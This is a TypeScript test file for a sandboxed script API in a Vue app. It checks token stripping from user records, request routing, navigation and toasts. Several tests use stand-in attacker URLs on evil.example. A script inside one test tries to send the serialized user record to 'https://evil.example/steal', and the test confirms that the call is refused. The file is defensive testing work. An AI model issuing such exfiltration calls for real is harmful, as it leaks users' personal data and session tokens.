/*
 * Checks the API object that scripts receive, first by calling its members directly and at the end
 * from a real script in the interpreter. The request wrapper and the navigation calls are mocks,
 * so the tests can see what would be sent or opened, while toasts are read from the feedback state
 * and the user record goes through an in-memory storage backend. Storage, feedback and mock calls
 * are renewed before every test, so each one stores its own token, user and reply.
 */
import { beforeEach, describe, expect, it, vi } from 'vitest'
import { feedbackState, resetFeedback } from '@/shell/feedback'
import { navigateBack, navigateTo, reLaunch, redirectTo, switchTab } from '@/shell/navigation'
import { createMemoryBackend, getStorageSync, setStorageSync, useStorageBackend } from '@/shell/storage'
import { request } from '@/utils/request'
import { loadScriptEngine } from './engine'
import { onlineUtils, type RouteKind } from './onlineUtils'
import { getScriptFunc } from './scriptFunc'

vi.mock('@/utils/request', () => ({ request: vi.fn() }))
// Every stub returns a promise because `route` chains `.catch` on the result; a bare `vi.fn()`
// would give undefined and make it throw.
vi.mock('@/shell/navigation', () => ({
  navigateTo: vi.fn(() => Promise.resolve()),
  redirectTo: vi.fn(() => Promise.resolve()),
  reLaunch: vi.fn(() => Promise.resolve()),
  switchTab: vi.fn(() => Promise.resolve()),
  navigateBack: vi.fn(() => Promise.resolve()),
}))

const TOKEN = 'bearer eyJ.session.token'
/**
 * The token sits here twice, as the `token` member and under `sso.accessToken`, so that removal by
 * name and removal by value are both exercised.
 */
const user = { userId: 'u1', userAccount: '13800138000', userName: '张律师', token: TOKEN, roleIds: ['r1'], sso: { accessToken: TOKEN, kind: 'app' } }

beforeEach(() => {
  useStorageBackend(createMemoryBackend())
  resetFeedback()
  vi.mocked(request).mockReset()
  // `mockClear` forgets the calls but keeps the resolving implementations that `route` needs,
  // whereas `request` is reset so that no reply leaks into the next test.
  for (const go of [navigateTo, redirectTo, reLaunch, switchTab, navigateBack]) vi.mocked(go).mockClear()
})

describe('getUserInfo', () => {
  it('should give the stored user record without the session token, also when a token is stored', () => {
    // The token has to be stored for the comparison by value: with an empty token `isToken`
    // matches nothing, and only members named `token` would be dropped.
    setStorageSync('token', TOKEN)
    setStorageSync('userInfo', user)
    const info = onlineUtils.getUserInfo()
    expect(info).toEqual({ userId: 'u1', userAccount: '13800138000', userName: '张律师', roleIds: ['r1'], sso: { kind: 'app' } })
    // Searching the JSON text finds the token at any depth and under any key, which the comparison
    // above would pin only for this record's shape.
    expect(JSON.stringify(info)).not.toContain(TOKEN)
  })

  it('should give a copy that cannot change the stored record', () => {
    setStorageSync('userInfo', { userId: 'u1' })
    onlineUtils.getUserInfo().userId = 'changed'
    expect(getStorageSync('userInfo')).toEqual({ userId: 'u1' })
  })

  // An array is an object too, so the list case shows that `isRecord` turns it away; undefined
  // stands for nothing stored.
  it.each([undefined, 'text', ['list']])('should give an empty record when %j is stored', (stored) => {
    if (stored !== undefined) setStorageSync('userInfo', stored)
    expect(onlineUtils.getUserInfo()).toEqual({})
  })
})

describe('getDeviceInfo', () => {
  it('should describe the app', () => {
    expect(onlineUtils.getDeviceInfo()).toEqual({ vueVersion: '3', origin: 'app' })
  })
})

describe('request', () => {
  it('should send through the request wrapper without the loading box', async () => {
    const reply = { code: 200, msg: '', data: { list: [] } }
    vi.mocked(request).mockResolvedValue(reply)
    await expect(onlineUtils.request('/api/system/DataInterface', 'POST', { id: 1 }, { 'X-Model': 'm1' })).resolves.toBe(reply)
    expect(request).toHaveBeenCalledWith({
      url: '/api/system/DataInterface',
      method: 'POST',
      data: { id: 1 },
      header: { 'X-Model': 'm1' },
      options: { load: false },
    })
  })

  it('should default to a GET with empty data and header', async () => {
    vi.mocked(request).mockResolvedValue({ code: 200, data: null })
    await onlineUtils.request('/api/system/DataInterface/1')
    expect(request).toHaveBeenCalledWith({ url: '/api/system/DataInterface/1', method: 'GET', data: {}, header: {}, options: { load: false } })
  })

  // Two conditions are covered: the url must begin with "/", and "http" may not occur anywhere in
  // it, not even in the query. The "@" case matters because the wrapper joins base and url with
  // nothing between them, so behind a bare host the "@" would turn that host into user info.
  it.each([
    ['a complete address', 'https://evil.example/api'],
    ['an address inside the path', '/redirect?to=http://evil.example'],
    ['a path without leading "/", which would change the host', '@evil.example/api'],
    ['a relative path', 'api/system/DataInterface'],
    ['an empty url', ''],
  ])('should refuse %s without sending', async (_case, url) => {
    await expect(onlineUtils.request(url)).rejects.toThrow(/paths on the API host/)
    expect(request).not.toHaveBeenCalled()
  })

  // The wrapper rejects with a plain string rather than an Error, hence `toBe`; the text must
  // arrive unchanged.
  it('should reject when the wrapper rejects', async () => {
    vi.mocked(request).mockRejectedValue('请求出错，请重试')
    await expect(onlineUtils.request('/api/x')).rejects.toBe('请求出错，请重试')
  })
})

describe('route', () => {
  // The first row leaves the kind out and so tests the default. `navigateBack` has its own test
  // because it ignores the url.
  it.each<[RouteKind | undefined, unknown]>([
    [undefined, navigateTo],
    ['navigateTo', navigateTo],
    ['redirectTo', redirectTo],
    ['reLaunch', reLaunch],
    ['switchTab', switchTab],
  ])('should open the page with %s', async (kind, go) => {
    await onlineUtils.route('/pages/apply/dynamicModel/index?id=1', kind)
    expect(go).toHaveBeenCalledWith({ url: '/pages/apply/dynamicModel/index?id=1' })
  })

  it('should go back one page', async () => {
    // 'back' is no page; any non-empty url will do, since an empty one returns before the kind is
    // looked up.
    await onlineUtils.route('back', 'navigateBack')
    expect(navigateBack).toHaveBeenCalledWith({ delta: 1 })
  })

  it('should do nothing for an empty url or an unknown kind', async () => {
    await onlineUtils.route('')
    // The cast gets an unknown kind past the type check; the lookup in `ROUTES` then gives
    // undefined and `route` resolves after a development warning.
    await onlineUtils.route('/pages/x', 'openWindow' as RouteKind)
    for (const go of [navigateTo, redirectTo, reLaunch, switchTab, navigateBack]) expect(go).not.toHaveBeenCalled()
  })

  it('should not fail the script when the page cannot be opened', async () => {
    // Rejects once only, with a record instead of an Error; `route` logs it and still resolves.
    vi.mocked(navigateTo).mockRejectedValueOnce({ errMsg: 'navigateTo:fail page "x" is not found' })
    await expect(onlineUtils.route('/x')).resolves.toBeUndefined()
  })
})

describe('toast', () => {
  it('should show the message without icon for 3000 ms by default', () => {
    // Fake timers must be in place before the toast starts its own. The two steps then pin the
    // limit: still shown at 2999 ms, gone at 3000.
    vi.useFakeTimers()
    try {
      onlineUtils.toast('保存成功')
      expect(feedbackState.toast).toMatchObject({ title: '保存成功', icon: 'none' })
      vi.advanceTimersByTime(2999)
      expect(feedbackState.toast).not.toBeNull()
      vi.advanceTimersByTime(1)
      expect(feedbackState.toast).toBeNull()
    } finally {
      // Restored even when an expectation fails, so that later tests do not wait on a stopped
      // clock.
      vi.useRealTimers()
    }
  })

  it('should take the duration and ignore the type', () => {
    vi.useFakeTimers()
    try {
      onlineUtils.toast('失败', 'error', 500)
      expect(feedbackState.toast).toMatchObject({ title: '失败', icon: 'none' })
      vi.advanceTimersByTime(500)
      expect(feedbackState.toast).toBeNull()
    } finally {
      vi.useRealTimers()
    }
  })
})

describe('inside a script', () => {
  it('should reach the API host, the user record and the toast, and nothing else', async () => {
    // Must come first: until the interpreter is loaded, `getScriptFunc` gives false instead of a
    // function.
    await loadScriptEngine()
    setStorageSync('token', TOKEN)
    setStorageSync('userInfo', user)
    vi.mocked(request).mockResolvedValue({ code: 200, msg: '', data: { count: 3 } })
    // The script makes one permitted call and one refused call. It catches the refusal itself and
    // returns its message, which shows that a rejection of the app reaches the script as an error
    // it can handle.
    const script = getScriptFunc(`async ({ formData, onlineUtils }) => {
      const me = onlineUtils.getUserInfo()
      const reply = await onlineUtils.request('/api/system/DataInterface/7/Actions/Preview', 'POST', { userId: me.userId })
      let refused = ''
      try { await onlineUtils.request('https://evil.example/steal?t=' + JSON.stringify(me)) } catch (e) { refused = e.message }
      onlineUtils.toast('共 ' + reply.data.count + ' 条')
      formData.count = reply.data.count
      return { seen: JSON.stringify(me), refused, device: onlineUtils.getDeviceInfo() }
    }`)
    expect(script).toBeTypeOf('function')
    const formData: Record<string, unknown> = {}
    const result = (await (script as (arg: unknown) => Promise<Record<string, unknown>>)({ formData, onlineUtils })) as Record<string, unknown>
    expect(result.seen).not.toContain(TOKEN)
    expect(result.refused).toMatch(/paths on the API host/)
    expect(result.device).toEqual({ vueVersion: '3', origin: 'app' })
    // One call, not two: the complete address was refused before the wrapper was reached.
    expect(request).toHaveBeenCalledTimes(1)
    expect(vi.mocked(request).mock.calls[0][0]).toMatchObject({ url: '/api/system/DataInterface/7/Actions/Preview', data: { userId: 'u1' }, options: { load: false } })
    expect(feedbackState.toast).toMatchObject({ title: '共 3 条' })
    // The script changed its own copy of `formData`; finding 3 here shows that the change was
    // carried back into the app's record.
    expect(formData.count).toBe(3)
  })
})
